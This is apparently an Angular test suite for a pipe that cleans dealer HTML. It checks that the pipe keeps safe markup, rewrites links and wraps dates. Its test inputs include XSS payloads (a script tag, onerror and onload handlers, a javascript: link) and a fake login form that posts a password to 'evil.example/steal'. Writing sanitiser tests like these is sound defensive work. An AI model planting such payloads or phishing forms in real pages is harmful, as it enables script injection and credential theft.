/*
 * Renders dealer HTML through the pipe in a small host component and inspects the resulting DOM.
 * This covers the cleaning, the link and date rewriting, and Angular's innerHTML binding together.
 * Each test passes its markup through the host's signal and queries the output element.
 */
import { TestBed } from '@angular/core/testing';
import { Component, signal } from '@angular/core';
import { SafeHtmlPipe } from './safe-html.pipe';

@Component({
  imports: [SafeHtmlPipe],
  template: `<div id="out" [innerHTML]="html() | safeHtml"></div>`,
})
class Host {
  html = signal('');
}

function render(html: string): HTMLElement {
  const fixture = TestBed.createComponent(Host);
  fixture.componentInstance.html.set(html);
  // The binding is evaluated here; before this call the output element holds no rendered markup to
  // query.
  fixture.detectChanges();
  return fixture.nativeElement.querySelector('#out') as HTMLElement;
}

describe('SafeHtmlPipe', () => {
  it('keeps markup, inline styles, links and images', () => {
    const out = render(
      '<p style="color: red"><b>Closed</b> <a href="https://dealer.example/x" target="_blank">rates</a>' +
        '<img src="https://dealer.example/a.png"></p>',
    );
    expect(out.querySelector('b')?.textContent).toBe('Closed');
    // Angular's own sanitising of innerHTML would strip the style attribute, so this also shows
    // that the pipe's result is bound as trusted HTML.
    expect(out.querySelector('p')?.getAttribute('style')).toContain('color: red');
    expect(out.querySelector('a')?.getAttribute('href')).toBe('https://dealer.example/x');
    expect(out.querySelector('a')?.getAttribute('target')).toBe('_blank');
    expect(out.querySelector('img')?.getAttribute('src')).toBe('https://dealer.example/a.png');
  });

  it.each([
    ['a script element', '<b>x</b><script>window.hit = 1</script>', 'script'],
    ['an event-handler attribute', '<img src="x" onerror="window.hit = 1">', '[onerror]'],
    ['a javascript: link', '<a href="javascript:window.hit=1">call</a>', 'a[href^="javascript"]'],
    ['an svg with onload', '<svg onload="window.hit=1"><circle r="1"></circle></svg>', '[onload]'],
  ])('drops %s', (_name, html, selector) => {
    const out = render(html);
    expect(out.querySelector(selector)).toBeNull();
  });

  // Removing a control must not remove the words inside it, so the label of a dropped button still
  // reaches the customer.
  it.each([
    ['a login form', '<form action="https://evil.example/steal" method="post"><input name="password" type="password"><button>Login</button></form>'],
    ['a control outside a form', '<p>Call us</p><input type="text" value="9876543210"><textarea>x</textarea><select><option>1</option></select>'],
    ['a control that names a form elsewhere', '<button form="f" formaction="https://evil.example">Send</button>'],
  ])('drops %s and keeps its text', (_name, html) => {
    const out = render(html);
    expect(out.querySelector('form, input, button, select, option, textarea, [formaction]')).toBeNull();
    expect(out.textContent).toMatch(/Login|Call us|Send/);
  });

  it.each([
    ['a WhatsApp link', '<a href="https://wa.me/919876543210">Chat</a>', '_blank'],
    ['the full terms', '<a href="http://dealer.example/terms.pdf" target="_self">Full terms</a>', '_blank'],
    ['a phone number', '<a href="tel:+919876543210">Call</a>', null],
    ['a place on the same page', '<a href="#rates">Rates</a>', null],
  ])('%s: a web link opens outside the app, without a handle back to it', (_name, html, target) => {
    const link = render(html).querySelector('a');
    // A web link's own target is overwritten, as "_self" becomes "_blank" here. Links with other
    // schemes or a bare fragment get neither attribute.
    expect(link?.getAttribute('target')).toBe(target);
    expect(link?.getAttribute('rel')).toBe(target ? 'noopener noreferrer' : null);
  });

  it('renders nothing for an absent value', () => {
    const fixture = TestBed.createComponent(Host);
    // The cast gets an absent value past the signal's string type; the pipe turns it into an empty
    // text, not the word "undefined".
    fixture.componentInstance.html.set(undefined as unknown as string);
    fixture.detectChanges();
    expect((fixture.nativeElement as HTMLElement).querySelector('#out')?.innerHTML).toBe('');
  });
});

describe('SafeHtmlPipe with a day in the text', () => {
  it.each([
    ['26-12-2026', 'Trading resumes on 26-12-2026 at 10:00 AM'],
    ['26/12/2026', '<b>Closed</b> till 26/12/2026.'],
    ['2026-12-26', 'Holiday: 2026-12-26'],
  ])('keeps %s on one line, its text as written', (day, html) => {
    const out = render(html);
    // Selecting by the nowrap style and comparing the whole list proves that the day alone is
    // wrapped, once, without the words around it.
    const kept = [...out.querySelectorAll('span')].filter((s) => s.style.whiteSpace === 'nowrap');
    expect(kept.map((s) => s.textContent)).toEqual([day]);
    // Stripping the tags from the input gives the expected text, so a character lost or repeated
    // while splitting the text node would show.
    expect(out.textContent).toBe(html.replace(/<[^>]+>/g, ''));
  });

  // Near misses for the day pattern: 98765-43210 has a hyphen but too many digits and no second
  // separator, and 10:00 uses a colon.
  it('leaves other figures and a text without a day as they are', () => {
    const out = render('Call 98765-43210 or see 10:00');
    expect(out.querySelector('span')).toBeNull();
    expect(out.textContent).toBe('Call 98765-43210 or see 10:00');
  });
});
